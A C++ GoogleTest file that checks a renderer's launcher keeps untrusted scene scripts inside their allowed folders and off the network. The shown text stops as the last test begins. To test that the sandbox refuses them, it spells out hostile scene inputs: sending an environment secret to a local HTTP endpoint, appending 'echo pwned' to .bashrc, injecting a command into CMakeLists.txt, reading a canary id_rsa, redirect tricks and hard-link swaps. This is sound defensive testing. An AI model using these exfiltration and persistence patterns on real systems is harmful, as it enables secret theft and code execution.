// A stranger's scene rendered with the default limits, through the launcher:
// each way out of the folders it may touch is closed. The scene lies in its
// own folder, the run starts in a "victim's" working folder, and what the
// scene must not reach lies outside both.
#include <gtest/gtest.h>

#include <arpa/inet.h>
#include <dirent.h>
#include <fcntl.h>
#include <netinet/in.h>
#include <sys/socket.h>
#include <stdio.h>
#include <stdlib.h>
#include <string.h>
#include <sys/stat.h>
#include <sys/types.h>
#include <unistd.h>

#include <algorithm>
#include <atomic>
#include <fstream>
#include <mutex>
#include <thread>
#include <sstream>
#include <string>
#include <vector>

#include "tests/testutil.h"

namespace {

using testutil::RunResult;

// The limits of a plain user: none of the test tree's widenings.
const char* const kPlainEnv =
    "env -u ZORV_ALLOW_READ -u ZORV_ALLOW_WRITE -u ZORV_ALLOW_NET -u ZORV_UNRESTRICTED_IO -u ZORV_LWSC_SCRIPTS";

// A 16 x 16 picture of a sphere, without a string in it (it is passed on in
// a child's command line).
const std::string kPicture =
    "texture t, color, (1, 1, 1); surface s, shaded, t; blend solid, default; objectAdd sphere, (0, 0, 0), 1, s, "
    "solid; lightAdd ambient, (1, 1, 1); camera perspective, (16, -16), 20, (0, 0, -5); ";

const std::string kWrites = "' is refused: it is outside the folders this scene may write (see --allow-write)";
const std::string kReads = "' is refused: it is outside the folders this scene may read (see --allow-read)";

std::string readAll(const std::string& path) {
    std::ifstream f(path, std::ios::binary);
    std::stringstream s;
    s << f.rdbuf();
    return s.str();
}

bool exists(const std::string& path) {
    struct stat st;
    return lstat(path.c_str(), &st) == 0;
}

std::vector<std::string> listFolder(const std::string& path) {
    std::vector<std::string> names;
    if (DIR* d = opendir(path.c_str())) {
        while (dirent* e = readdir(d))
            if (strcmp(e->d_name, ".") && strcmp(e->d_name, "..")) names.push_back(e->d_name);
        closedir(d);
    }
    std::sort(names.begin(), names.end());
    return names;
}

class Escapes : public ::testing::Test {
protected:
    void SetUp() override {
        ASSERT_TRUE(scratch.make("escapes"));
        char* real = realpath(scratch.path().c_str(), nullptr);
        ASSERT_NE(real, nullptr);
        root = real;
        std::free(real);
        for (const char* sub : {"/work", "/scene", "/outside"}) ASSERT_EQ(mkdir((root + sub).c_str(), 0777), 0);
        work = root + "/work";
        scene = root + "/scene";
        outside = root + "/outside";
    }
    void TearDown() override { ASSERT_TRUE(scratch.remove()); }

    void writeFile(const std::string& path, const std::string& text) { std::ofstream(path, std::ios::binary) << text; }

    // Writes the scene file and renders it from the working folder with the
    // plain limits (and `options` before the scene's name).
    RunResult runScene(const std::string& text, const std::string& options = "", const std::string& env = "") {
        writeFile(scene + "/scene.zs", text);
        RunResult r = testutil::runLauncher(options + " '" + scene + "/scene.zs'", work, "2>&1 </dev/null",
                                            std::string(kPlainEnv) + (env.empty() ? "" : " " + env));
        r.status = testutil::exitCode(r.status);
        return r;
    }

    testutil::ScratchDir scratch;
    std::string root, work, scene, outside;
};

// An --output that a scene hands a command line of its own makes no folder
// outside the folders it may write, and the save is refused before the
// frame renders.
TEST_F(Escapes, AScriptsOutputMakesNoFoldersOutside) {
    RunResult r = runScene("zorv '\"--output\" \"" + outside + "/made/deeper/f.png\" \"-c\" \"" + kPicture +
                           "render;\"', 3;\necho 'after';\n");
    EXPECT_NE(r.out.find("!!! Writing '" + outside + "/made/deeper/f.png" + kWrites), std::string::npos) << r.out;
    EXPECT_EQ(listFolder(outside), std::vector<std::string>{}) << r.out;
    EXPECT_EQ(("\n" + r.out).find("\nafter\n"), std::string::npos) << r.out;
    EXPECT_EQ(r.out.find("Frame 0 start"), std::string::npos) << r.out;
    EXPECT_EQ(r.status, 4) << r.out;   // the save it could not make
    // Inside, the folders are made as before.
    r = runScene("zorv '\"--output\" \"made/deeper/f.png\" \"-c\" \"" + kPicture + "render;\"', 3;\n");
    EXPECT_EQ(r.status, 0) << r.out;
    EXPECT_GT(readAll(work + "/made/deeper/f.png").size(), 8u) << r.out;
}

// --skip-existing and --gi-cache from a scene: a name outside gets the same
// refusal whether it is a whole picture, nothing or a FIFO (which would
// block the run if it were opened).
TEST_F(Escapes, AScriptsSkipExistingAndGiCacheProbeNothingOutside) {
    // A whole picture outside, to be taken for a finished frame.
    RunResult r = testutil::runLauncher("--allow-write '" + outside + "' -c \"" + kPicture +
                                            "sett outputTo, '" + outside + "/photo.png'; render;\"",
                                        work, "2>&1 </dev/null", kPlainEnv);
    ASSERT_EQ(testutil::exitCode(r.status), 0) << r.out;
    ASSERT_EQ(mkfifo((outside + "/fifo.png").c_str(), 0600), 0);
    writeFile(outside + "/some.gic", "ZORV");
    struct Case {
        std::string options, name, refusal;
    };
    const Case cases[] = {
        {"\"--skip-existing\" \"--output\"", "photo.png", "Writing"},
        {"\"--skip-existing\" \"--output\"", "none.png", "Writing"},
        {"\"--skip-existing\" \"--output\"", "fifo.png", "Writing"},
        {"\"--gi-cache\"", "some.gic", "Reading"},
        {"\"--gi-cache\"", "none.gic", "Reading"},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.options + " " + c.name);
        r = runScene("zorv '" + c.options + " \"" + outside + "/" + c.name + "\" \"-c\" \"" + kPicture +
                     "render;\"', 3;\n");
        const std::string refusal = "!!! " + c.refusal + " '" + outside + "/" + c.name +
                                    (c.refusal == "Writing" ? kWrites : kReads);
        EXPECT_NE(r.out.find(refusal), std::string::npos) << r.out;
        EXPECT_EQ(r.out.find("skipped"), std::string::npos) << r.out;
        EXPECT_EQ(r.out.find("No such file"), std::string::npos) << r.out;
        EXPECT_EQ(r.status, c.refusal == "Writing" ? 4 : 3) << r.out;
    }
    // A FIFO where the user's own --output points is looked at, never
    // opened for its bytes (an open to read it waits for a writer): the
    // frame is rendered again. The test holds the reading end, so the save
    // that follows finds a reader.
    ASSERT_EQ(mkfifo((work + "/frame.png").c_str(), 0600), 0);
    const int reader = open((work + "/frame.png").c_str(), O_RDONLY | O_NONBLOCK | O_CLOEXEC);
    ASSERT_GE(reader, 0);
    writeFile(scene + "/scene.zs", kPicture + "render;\n");
    r = testutil::runLauncher("--skip-existing --output frame.png '" + scene + "/scene.zs'", work, "2>&1 </dev/null",
                              kPlainEnv);
    EXPECT_NE(r.out.find("'frame.png' is not a whole picture (not a regular file): rendered again"), std::string::npos)
        << r.out;
    close(reader);
}

// A refusal or a failure inside a child instance fails the statement that
// started it (mode 1 on this thread, mode 3 in this instance), or the run
// (mode 2, which outlives its statement), with the child's kind of failure.
TEST_F(Escapes, AChildsFailureFailsTheRun) {
    writeFile(scene + "/child.zs", "fs appendString, '" + outside + "/x.txt', 'X';\n");
    struct Case {
        std::string statement, message;
        int status;
        bool statementFails;
    };
    const std::string child = "\"" + scene + "/child.zs\"";
    const Case cases[] = {
        {"zorv '" + child + "', 1;", "!!! Writing '" + outside + "/x.txt" + kWrites, 3, true},
        {"zorv '" + child + "', 3;", "!!! Writing '" + outside + "/x.txt" + kWrites, 3, true},
        {"zorv '" + child + "', 2;", "!!! Writing '" + outside + "/x.txt" + kWrites, 3, false},
        // A missing GI cache is a missing input of the run.
        {"zorv '\"--gi-cache\" \"none.gic\" \"-c\" \"" + kPicture + "render;\"', 3;",
         "!!! GI cache file 'none.gic': No such file or directory", 5, true},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.statement);
        RunResult r = runScene(c.statement + "\necho 'after';\n");
        EXPECT_NE(r.out.find(c.message), std::string::npos) << r.out;
        EXPECT_EQ(r.status, c.status) << r.out;
        EXPECT_EQ(("\n" + r.out).find("\nafter\n") == std::string::npos, c.statementFails) << r.out;
        EXPECT_FALSE(exists(outside + "/x.txt"));
    }
    // A child that runs through leaves the run as it was.
    writeFile(scene + "/child.zs", "echo 'child ran';\n");
    for (const char* mode : {"1", "2", "3"}) {
        SCOPED_TRACE(mode);
        RunResult r = runScene("zorv '" + child + "', " + mode + ";\n");
        EXPECT_NE(r.out.find("child ran\n"), std::string::npos) << r.out;
        EXPECT_EQ(r.status, 0) << r.out;
    }
}

// A scene file starts no server: no listener, no secret written to the home
// folder, no render blocked until Ctrl+C; one line says why. Neither does a
// file the user's -c text includes, nor a child instance a scene starts.
TEST_F(Escapes, ASceneStartsNoServer) {
    ASSERT_EQ(mkdir((root + "/home").c_str(), 0700), 0);
    const std::string env = "-u ZORV_SERVER_TOKEN_FILE HOME='" + root + "/home'";
    const std::string command =
        "!!! Starting a command server is refused: a scene file starts no server (type it at the console, pass it "
        "with -c, or see --unrestricted-io)\n";
    const std::string ftp =
        "!!! Starting an FTP server is refused: a scene file starts no server (type it at the console, pass it "
        "with -c, or see --unrestricted-io)\n";
    struct Case {
        std::string scene, options, message;
    };
    const Case cases[] = {
        {"net server, '', 19392;", "", command},
        {"net ftp, '', 19393;", "", ftp},
        {"zorv '\"-c\" \"net server;\"', 1;", "", command},
        {"zorv '\"-c\" \"net ftp;\"', 3;", "", ftp},
        {"net server, '', 19392;", "--allow-read '" + scene + "' -c \"include '" + scene + "/part.zs';\"", command},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.scene + " " + c.options);
        RunResult r;
        if (c.options.empty()) {
            r = runScene(c.scene + "\necho 'after';\n", "", env);
        } else {
            writeFile(scene + "/part.zs", c.scene + "\necho 'after';\n");
            r = testutil::runLauncher(c.options, work, "2>&1 </dev/null", std::string(kPlainEnv) + " " + env);
            r.status = testutil::exitCode(r.status);
        }
        EXPECT_NE(r.out.find(c.message), std::string::npos) << r.out;
        EXPECT_EQ(r.out.find("started"), std::string::npos) << r.out;
        EXPECT_EQ(("\n" + r.out).find("\nafter\n"), std::string::npos) << r.out;
        EXPECT_EQ(r.status, 3) << r.out;
        EXPECT_EQ(listFolder(root + "/home"), std::vector<std::string>{}) << r.out;
    }
}

// An HTTP server on a loopback port of its own (127.0.0.1, or ::1) that
// answers "ok" and keeps the request lines it got; "/redirect/ADDRESS" is
// answered with a redirect to ADDRESS.
class LoopbackHttp {
public:
    explicit LoopbackHttp(bool v6 = false) : six(v6) {
        fd = socket(six ? AF_INET6 : AF_INET, SOCK_STREAM | SOCK_CLOEXEC, 0);
        sockaddr_storage a = address(0);
        socklen_t n = sizeof a;
        if (fd < 0 || bind(fd, reinterpret_cast<sockaddr*>(&a), length()) != 0 || listen(fd, 16) != 0 ||
            getsockname(fd, reinterpret_cast<sockaddr*>(&a), &n) != 0)
            return;
        port = ntohs(six ? reinterpret_cast<sockaddr_in6*>(&a)->sin6_port : reinterpret_cast<sockaddr_in*>(&a)->sin_port);
        server = std::thread([this] { serve(); });
    }
    ~LoopbackHttp() {
        stopping = true;
        // Wakes the accept: a connection of our own.
        const int c = socket(six ? AF_INET6 : AF_INET, SOCK_STREAM | SOCK_CLOEXEC, 0);
        sockaddr_storage a = address(port);
        if (c >= 0) {
            if (port && connect(c, reinterpret_cast<sockaddr*>(&a), length()) != 0) {}
            close(c);
        }
        if (server.joinable()) server.join();
        if (fd >= 0) close(fd);
    }
    std::vector<std::string> requests() {
        std::lock_guard<std::mutex> hold(lock);
        return got;
    }
    int port = 0;

private:
    void serve() {
        for (;;) {
            const int c = accept4(fd, nullptr, nullptr, SOCK_CLOEXEC);
            if (stopping) {
                if (c >= 0) close(c);
                return;
            }
            if (c < 0) continue;
            std::string request;
            char buf[1024];
            while (request.find("\r\n\r\n") == std::string::npos) {
                const ssize_t n = read(c, buf, sizeof buf);
                if (n <= 0) break;
                request.append(buf, size_t(n));
            }
            const std::string first = request.substr(0, request.find("\r\n"));
            {
                std::lock_guard<std::mutex> hold(lock);
                got.push_back(first);
            }
            std::string reply = "HTTP/1.0 200 OK\r\nContent-Length: 3\r\nConnection: close\r\n\r\nok\n";
            const std::string redirect = "GET /redirect/";
            if (first.compare(0, redirect.size(), redirect) == 0) {
                const std::string to = first.substr(redirect.size(), first.rfind(' ') - redirect.size());
                reply = "HTTP/1.1 302 Found\r\nLocation: " + to + "\r\nContent-Length: 0\r\nConnection: close\r\n\r\n";
            }
            if (write(c, reply.data(), reply.size()) < 0) {}
            close(c);
        }
    }
    sockaddr_storage address(int onPort) const {
        sockaddr_storage a{};
        if (six) {
            auto* a6 = reinterpret_cast<sockaddr_in6*>(&a);
            a6->sin6_family = AF_INET6;
            a6->sin6_addr = in6addr_loopback;
            a6->sin6_port = htons(uint16_t(onPort));
        } else {
            auto* a4 = reinterpret_cast<sockaddr_in*>(&a);
            a4->sin_family = AF_INET;
            a4->sin_addr.s_addr = htonl(INADDR_LOOPBACK);
            a4->sin_port = htons(uint16_t(onPort));
        }
        return a;
    }
    socklen_t length() const { return six ? sizeof(sockaddr_in6) : sizeof(sockaddr_in); }
    bool six;
    int fd = -1;
    std::atomic<bool> stopping{false};
    std::thread server;
    std::mutex lock;
    std::vector<std::string> got;
};

// A scene reaches the network only when the user allows it: a secret from
// the environment does not leave through an "http:" name, a picture is not
// fetched, and the refusal names the option. --allow-net opens every host,
// --allow-net=HOST those named; a scene cannot grant it itself.
TEST_F(Escapes, ASceneReachesTheNetworkOnlyWhenAllowed) {
    LoopbackHttp http;
    ASSERT_NE(http.port, 0);
    const std::string url = "http://127.0.0.1:" + std::to_string(http.port);
    const std::string leak = "fs cat, '" + url + "/collect?key=' + getEnv('ZORV_TEST_SECRET');\n";
    const std::string env = "ZORV_TEST_SECRET=s3cr3t";
    const std::string refused =
        "!!! Reaching '127.0.0.1' over the network is refused: this scene may not use the network (see --allow-net)\n";
    struct Case {
        std::string scene, options, message;
        int status;
    };
    const Case cases[] = {
        {leak, "", refused, 3},
        {"bitmap b, load, '" + url + "/picture.png';\n", "", refused, 3},
        {"fs copy, '" + url + "/x', 'copy.txt';\n", "", refused, 3},
        {leak, "--allow-net=example.org",
         "!!! Reaching '127.0.0.1' over the network is refused: it is not one of the hosts this scene may reach (see "
         "--allow-net)\n",
         3},
        {"zorv '\"--allow-net\" \"-c\" \"echo 1;\"', 3;\n" + leak, "",
         "!!! Option --allow-net is refused here: a script cannot widen what it may touch", 3},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.scene + " " + c.options);
        RunResult r = runScene(c.scene, c.options, env);
        EXPECT_NE(r.out.find(c.message), std::string::npos) << r.out;
        EXPECT_EQ(r.status, c.status) << r.out;
        EXPECT_EQ(r.out.find("s3cr3t"), std::string::npos) << r.out;
    }
    EXPECT_EQ(http.requests(), std::vector<std::string>{});
    EXPECT_FALSE(exists(work + "/copy.txt"));
    // Allowed: the host by name, or every host.
    for (const char* options : {"--allow-net=localhost,127.0.0.1", "--allow-net"}) {
        SCOPED_TRACE(options);
        RunResult r = runScene(leak, options, env);
        EXPECT_NE(r.out.find("ok\n"), std::string::npos) << r.out;
        EXPECT_EQ(r.status, 0) << r.out;
    }
    EXPECT_EQ(http.requests(), (std::vector<std::string>{"GET /collect?key=s3cr3t HTTP/1.1",
                                                         "GET /collect?key=s3cr3t HTTP/1.1"}));
}

// Each hop of a redirect is a host the scene must be allowed to reach: a
// server it may reach cannot send it on to one it may not (127.0.0.1 is not
// localhost), and nothing reaches that one. An IPv6 host is named in
// brackets, and allowed as any host is.
TEST_F(Escapes, ARedirectReachesOnlyTheHostsAllowed) {
    LoopbackHttp first, target;
    ASSERT_NE(first.port, 0);
    ASSERT_NE(target.port, 0);
    const std::string start = "http://127.0.0.1:" + std::to_string(first.port) + "/redirect/";
    const std::string toLocalhost = "http://localhost:" + std::to_string(target.port) + "/stolen";
    const std::string toAllowed = "http://127.0.0.1:" + std::to_string(target.port) + "/fine";
    const std::string notListed =
        "' over the network is refused: it is not one of the hosts this scene may reach (see --allow-net)\n";
    // Refused: the redirect to a host that is not listed, by fs cat and fs copy.
    for (const std::string& statement : {"fs cat, '" + start + toLocalhost + "';",
                                         "fs copy, '" + start + toLocalhost + "', 'got.txt';"}) {
        SCOPED_TRACE(statement);
        RunResult r = runScene(statement + "\necho 'after';\n", "--allow-net=127.0.0.1");
        EXPECT_NE(r.out.find("!!! Reaching 'localhost" + notListed), std::string::npos) << r.out;
        EXPECT_EQ(r.out.find("after\n"), std::string::npos) << r.out;
        EXPECT_EQ(r.status, 3) << r.out;
    }
    EXPECT_EQ(target.requests(), std::vector<std::string>{});
    EXPECT_FALSE(exists(work + "/got.txt"));
    // Followed: to a listed host, and to localhost once it is listed.
    RunResult r = runScene("fs cat, '" + start + toAllowed + "';\n", "--allow-net=127.0.0.1");
    EXPECT_EQ(r.status, 0) << r.out;
    EXPECT_NE(r.out.find("ok\n"), std::string::npos) << r.out;
    r = runScene("fs cat, '" + start + toLocalhost + "';\n", "--allow-net=127.0.0.1,localhost");
    EXPECT_EQ(r.status, 0) << r.out;
    EXPECT_EQ(target.requests(), (std::vector<std::string>{"GET /fine HTTP/1.1", "GET /stolen HTTP/1.1"}));

    // An IPv6 host: refused unless listed (as ::1 or [::1]), then reached;
    // a redirect to it from an IPv4 host is asked of the list too.
    LoopbackHttp six(true);
    ASSERT_NE(six.port, 0) << "no IPv6 loopback address (::1) to listen on";
    const std::string sixUrl = "http://[::1]:" + std::to_string(six.port) + "/six";
    r = runScene("fs cat, '" + sixUrl + "';\n", "--allow-net=127.0.0.1");
    EXPECT_NE(r.out.find("!!! Reaching '::1" + notListed), std::string::npos) << r.out;
    EXPECT_EQ(r.status, 3) << r.out;
    r = runScene("fs cat, '" + start + sixUrl + "';\n", "--allow-net=127.0.0.1");
    EXPECT_NE(r.out.find("!!! Reaching '::1" + notListed), std::string::npos) << r.out;
    EXPECT_EQ(r.status, 3) << r.out;
    EXPECT_EQ(six.requests(), std::vector<std::string>{});
    for (const char* options : {"--allow-net=::1", "--allow-net=[::1],127.0.0.1"}) {
        SCOPED_TRACE(options);
        r = runScene("fs cat, '" + sixUrl + "';\n", options);
        EXPECT_EQ(r.status, 0) << r.out;
        EXPECT_NE(r.out.find("ok\n"), std::string::npos) << r.out;
    }
    EXPECT_EQ(six.requests(), (std::vector<std::string>{"GET /six HTTP/1.1", "GET /six HTTP/1.1"}));
}

// A '#' in the name of the scene's folder is part of the name: the scene
// reads its own folder, not the one above it. (Frame-number runs are for
// --output and --gi-cache names.)
TEST_F(Escapes, AHashInTheScenesFolderNameGrantsNothingAbove) {
    const std::string pack = root + "/home/#pack";
    ASSERT_EQ(system(("mkdir -p '" + pack + "'").c_str()), 0);
    writeFile(root + "/home/id_rsa", "CANARY-KEY");
    writeFile(pack + "/beside.txt", "BESIDE");
    // (A relative name the scene's folder may not give is looked for in the
    // current folder, and named so.)
    struct Case {
        std::string statement, message;
        int status;
    };
    const Case cases[] = {
        {"fs cat, 'beside.txt';", "BESIDE\n", 0},
        {"fs cat, '../id_rsa';", "!!! Reading '" + root + "/id_rsa" + kReads, 3},
        {"fs copy, '../id_rsa', 'stolen.txt';", "!!! File '../id_rsa' not found", 3},
        {"fs cat, '" + root + "/home/id_rsa';", "!!! Reading '" + root + "/home/id_rsa" + kReads, 3},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.statement);
        writeFile(pack + "/scene.zs", c.statement + "\n");
        RunResult r = testutil::runLauncher("'" + pack + "/scene.zs'", work, "2>&1 </dev/null", kPlainEnv);
        EXPECT_NE(r.out.find(c.message), std::string::npos) << r.out;
        EXPECT_EQ(r.out.find("CANARY"), std::string::npos) << r.out;
        EXPECT_EQ(testutil::exitCode(r.status), c.status) << r.out;
    }
    EXPECT_FALSE(exists(work + "/stolen.txt"));
}

// Writing under the current folder is not code execution: a scene makes new
// files and replaces its own kinds of output (pictures, GI files, logs,
// exported meshes) and the files it made, but changes no other existing
// file, no name beginning with '.', and no program; --allow-write gives the
// folder whole, and a file replaced there never stays a program.
TEST_F(Escapes, TheCurrentFolderTakesOnlyTheScenesOwnKindsOfOutput) {
    writeFile(work + "/.bashrc", "# mine\n");
    writeFile(work + "/CMakeLists.txt", "project(p)\n");
    writeFile(work + "/run.sh", "#!/bin/sh\necho mine\n");
    ASSERT_EQ(chmod((work + "/run.sh").c_str(), 0755), 0);
    ASSERT_EQ(mkdir((work + "/.git").c_str(), 0777), 0);
    writeFile(work + "/tool.py", "#?/usr/bin/env python3\n");
    writeFile(work + "/meeting.md", "BM notes\n");
    writeFile(work + "/notes.md", "# notes\n *** DBG Zorv log quoted\n");
    const std::string dot = "' is refused: a scene writes no name that begins with '.' here (see --allow-write)";
    const std::string other =
        "' is refused: it exists and is not a picture, GI, log or mesh file a scene makes (see --allow-write)";
    const std::string program = "' is refused: it exists and is a program (executable) (see --allow-write)";
    struct Case {
        std::string scene, message;
    };
    const Case cases[] = {
        {"fs appendString, '.bashrc', 'echo pwned';", "!!! Writing '" + work + "/.bashrc" + dot},
        {"fs appendString, '.profile', 'echo pwned';", "!!! Writing '" + work + "/.profile" + dot},
        {"fs appendString, '.git/config', 'x';", "!!! Writing '" + work + "/.git/config" + dot},
        {"fs appendString, 'CMakeLists.txt', 'execute_process(COMMAND id)';",
         "!!! Writing '" + work + "/CMakeLists.txt" + other},
        {kPicture + "sett outputTo, 'run.sh', png; render;", "!!! Writing '" + work + "/run.sh" + program},
        {"sett logFile, 'CMakeLists.txt'; echo 'x';", "!!! Writing '" + work + "/CMakeLists.txt" + other},
        // Two bytes of a picture's signature, or a log's banner further
        // down, make no file a picture or a log.
        {"fs appendString, 'tool.py', 'import os';", "!!! Writing '" + work + "/tool.py" + other},
        {"fs appendString, 'meeting.md', 'PWNED';", "!!! Writing '" + work + "/meeting.md" + other},
        {"sett logFile, 'notes.md'; echo 'x';", "!!! Writing '" + work + "/notes.md" + other},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.scene);
        RunResult r = runScene(c.scene + "\n");
        EXPECT_NE(r.out.find(c.message), std::string::npos) << r.out;
        EXPECT_NE(r.status, 0) << r.out;
    }
    EXPECT_EQ(readAll(work + "/.bashrc"), "# mine\n");
    EXPECT_EQ(readAll(work + "/CMakeLists.txt"), "project(p)\n");
    EXPECT_EQ(readAll(work + "/run.sh"), "#!/bin/sh\necho mine\n");
    EXPECT_EQ(readAll(work + "/tool.py"), "#?/usr/bin/env python3\n");
    EXPECT_EQ(readAll(work + "/meeting.md"), "BM notes\n");
    EXPECT_FALSE(exists(work + "/.profile"));
    EXPECT_FALSE(exists(work + "/.git/config"));
    // Its own outputs, run after run: a picture, a log, a mesh, and a file it
    // made and appends to.
    const std::string own = kPicture + "sett outputTo, 'picture.png'; sett logFile, 'zorv_log.txt'; render; "
                                       "vertexMap corners, 3, fixedSize, 3; vertex3d corners, 0, (-1, -1, 0); "
                                       "vertex3d corners, 1, (1, -1, 0); vertex3d corners, 2, (1, 1, 0); mesh tri; "
                                       "meshOp tri, points, corners; meshAddPoly tri, 0, {0, 1, 2}; "
                                       "meshOp tri, export, 'm.geo', videoScape; meshOp tri, export, 'm.json', json; ";
    for (int run = 0; run < 2; ++run) {
        SCOPED_TRACE(run);
        // (A text file made by an earlier run is not the scene's output.)
        const std::string notes = "notes" + std::to_string(run) + ".txt";
        RunResult r = runScene(own + "fs appendString, '" + notes + "', 'a'; fs appendString, '" + notes + "', 'b';\n");
        EXPECT_EQ(r.status, 0) << r.out;
        EXPECT_EQ(r.out.find("!!!"), std::string::npos) << r.out;
    }
    EXPECT_EQ(readAll(work + "/notes1.txt"), "ab");
    // The user gives the folder whole: the files change, and the program
    // replaced by a picture is no program any more.
    RunResult r = runScene("fs appendString, 'CMakeLists.txt', '# more'; " + kPicture +
                               "sett outputTo, 'run.sh', png; render;\n",
                           "--allow-write .");
    EXPECT_EQ(r.status, 0) << r.out;
    EXPECT_EQ(readAll(work + "/CMakeLists.txt"), "project(p)\n# more");
    struct stat st;
    ASSERT_EQ(stat((work + "/run.sh").c_str(), &st), 0);
    EXPECT_EQ(st.st_mode & 0111, 0u);
    EXPECT_EQ(readAll(work + "/run.sh").compare(0, 4, "\x89PNG"), 0);
}

// A write in place (an append, a log) through a name that is one of a
// file's several names (a hard link) would change the file wherever its
// other names are: refused, unless the user gave the folder whole. A
// replacing save breaks the link and leaves the other name alone. fs copy
// onto a file that is there writes nothing, and says so.
TEST_F(Escapes, HardLinksAreNotWrittenThrough) {
    writeFile(outside + "/notes.txt", "CANARY");
    ASSERT_EQ(link((outside + "/notes.txt").c_str(), (work + "/h.log").c_str()), 0);
    writeFile(outside + "/photo.png", "\x89PNG\r\n\x1a\nPHOTO");
    ASSERT_EQ(link((outside + "/photo.png").c_str(), (work + "/linked.png").c_str()), 0);
    const std::string links = "' is refused: it has more than one name (a hard link), and writing it in place would "
                              "change the others (see --allow-write)";
    for (const std::string& statement :
         {std::string("fs appendString, 'h.log', 'PWNED';"), std::string("sett logFile, 'h.log'; echo 'PWNED';")}) {
        SCOPED_TRACE(statement);
        RunResult r = runScene(statement + "\n");
        EXPECT_NE(r.out.find("!!! Writing '" + work + "/h.log" + links), std::string::npos) << r.out;
        EXPECT_EQ(r.status, 3) << r.out;
    }
    EXPECT_EQ(readAll(outside + "/notes.txt"), "CANARY");
    // A picture saved over the linked name takes its place; the other name
    // keeps its file.
    RunResult r = runScene(kPicture + "sett outputTo, 'linked.png'; render;\n");
    EXPECT_EQ(r.status, 0) << r.out;
    EXPECT_EQ(readAll(outside + "/photo.png"), "\x89PNG\r\n\x1a\nPHOTO");
    EXPECT_GT(readAll(work + "/linked.png").size(), 16u);
    // The copy writes nothing onto a file that is there, and the scene goes on.
    writeFile(work + "/dst", "MINE");
    writeFile(scene + "/src", "THEIRS");
    r = runScene("fs copy, 'src', 'dst';\necho 'after';\n");
    EXPECT_NE(r.out.find("**! File 'dst' already exists\nafter\n"), std::string::npos) << r.out;
    EXPECT_EQ(r.status, 0) << r.out;
    EXPECT_EQ(readAll(work + "/dst"), "MINE");
    // The folder given whole: the user chose it.
    r = runScene("fs appendString, 'h.log', '+';\n", "--allow-write '" + work + "'");
    EXPECT_EQ(r.status, 0) << r.out;
    EXPECT_EQ(readAll(outside + "/notes.txt"), "CANARY+");
}

// A file the run made is its own to write again only while it is the file
// it made: swapped mid-run for a hard link to a file elsewhere, or for
// another file, it is not written. (The run reads its statements from a
// FIFO, so the test swaps the file between two of them.)
TEST_F(Escapes, AFileTheRunMadeIsWrittenAgainOnlyWhileItIsThatFile) {
    writeFile(outside + "/notes.txt", "CANARY");
    const std::string gate = root + "/gate";
    const std::string made = work + "/made.log";
    struct Swap {
        const char* what;
        std::string message;
    };
    const Swap swaps[] = {
        {"hard link", "' is refused: it is no longer the file this scene made (it was replaced) (see --allow-write)"},
        {"another file", "' is refused: it is no longer the file this scene made (it was replaced) (see --allow-write)"},
    };
    for (const Swap& swap : swaps) {
        SCOPED_TRACE(swap.what);
        unlink(made.c_str());
        unlink(gate.c_str());
        ASSERT_EQ(mkfifo(gate.c_str(), 0600), 0);
        RunResult r;
        std::thread run([&] { r = testutil::runLauncher("-s", work, "2>&1 <'" + gate + "'", kPlainEnv); });
        {
            std::ofstream in(gate);   // open once the launcher's shell opens it
            in << "fs appendString, 'made.log', 'a';\n" << std::flush;
            // The first append is done when the file holds it.
            while (readAll(made) != "a") usleep(10000);
            if (std::string(swap.what) == "hard link") {
                ASSERT_EQ(unlink(made.c_str()), 0);
                ASSERT_EQ(link((outside + "/notes.txt").c_str(), made.c_str()), 0);
            } else {
                // (Made while the made file still holds its inode number.)
                writeFile(outside + "/other.log", "OTHER");
                ASSERT_EQ(rename((outside + "/other.log").c_str(), made.c_str()), 0);
            }
            in << "fs appendString, 'made.log', 'b';\n" << std::flush;
        }
        run.join();
        EXPECT_NE(r.out.find("!!! Writing '" + made + swap.message), std::string::npos) << r.out;
        EXPECT_EQ(testutil::exitCode(r.status), 3) << r.out;
        EXPECT_EQ(readAll(outside + "/notes.txt"), "CANARY");
        EXPECT_EQ(readAll(made), std::string(swap.what) == "hard link" ? "CANARY" : "OTHER");
    }
}

// A refused read says only the refusal, and names the file as the scene
// named it: no "not found" or "Not implemented" first, and a LightWave
// scene's absolute object name is not put under the scene's folder.
TEST_F(Escapes, ARefusalNamesWhatWasAskedForAndNothingElse) {
    writeFile(outside + "/secret.txt", "SECRET");
    struct Case {
        std::string scene, message, notShown;
    };
    const Case cases[] = {
        {"fs cat, '" + outside + "/secret.txt';", "!!! Reading '" + outside + "/secret.txt" + kReads,
         "File not found"},
        {"fs hexCat, '" + outside + "/secret.txt';", "!!! Reading '" + outside + "/secret.txt" + kReads,
         "File not found"},
        {"fs list, '" + outside + "';", "!!! Reading '" + outside + kReads, "Not implemented"},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.scene);
        RunResult r = runScene(c.scene + "\n");
        EXPECT_NE(r.out.find(c.message), std::string::npos) << r.out;
        EXPECT_EQ(r.out.find(c.notShown), std::string::npos) << r.out;
        EXPECT_EQ(r.out.find("SECRET"), std::string::npos) << r.out;
        EXPECT_EQ(r.status, 3) << r.out;
    }
    // One of Debian's LightWave test scenes, its object named absolutely.
    std::string lws = readAll("/usr/share/assimp/models/LWS/move_x.lws");
    const std::string object = "LoadObjectLayer 1 10000000 simple_cube.lwo";
    const size_t at = lws.find(object);
    ASSERT_NE(at, std::string::npos);
    lws.replace(at, object.size(), "LoadObjectLayer 1 10000000 " + outside + "/cube.lwo");
    writeFile(scene + "/abs.lws", lws);
    RunResult r = testutil::runLauncher("'" + scene + "/abs.lws'", work, "2>&1 </dev/null", kPlainEnv);
    EXPECT_NE(r.out.find("!!! Reading '" + outside + "/cube.lwo" + kReads), std::string::npos) << r.out;
    EXPECT_EQ(r.out.find(root + outside), std::string::npos) << r.out;
    EXPECT_NE(testutil::exitCode(r.status), 0) << r.out;
}

// A device, a FIFO, a socket or standard input is read by no reader,
// wherever it is (also in a folder the scene may read, also /dev with
// --allow-read /dev): each fails its statement with the reason, at once (a
// FIFO without a writer does not hold the open, /dev/zero is not copied
// for ever), and the run fails.
TEST_F(Escapes, EveryReaderRefusesDevicesFifosAndStandardInput) {
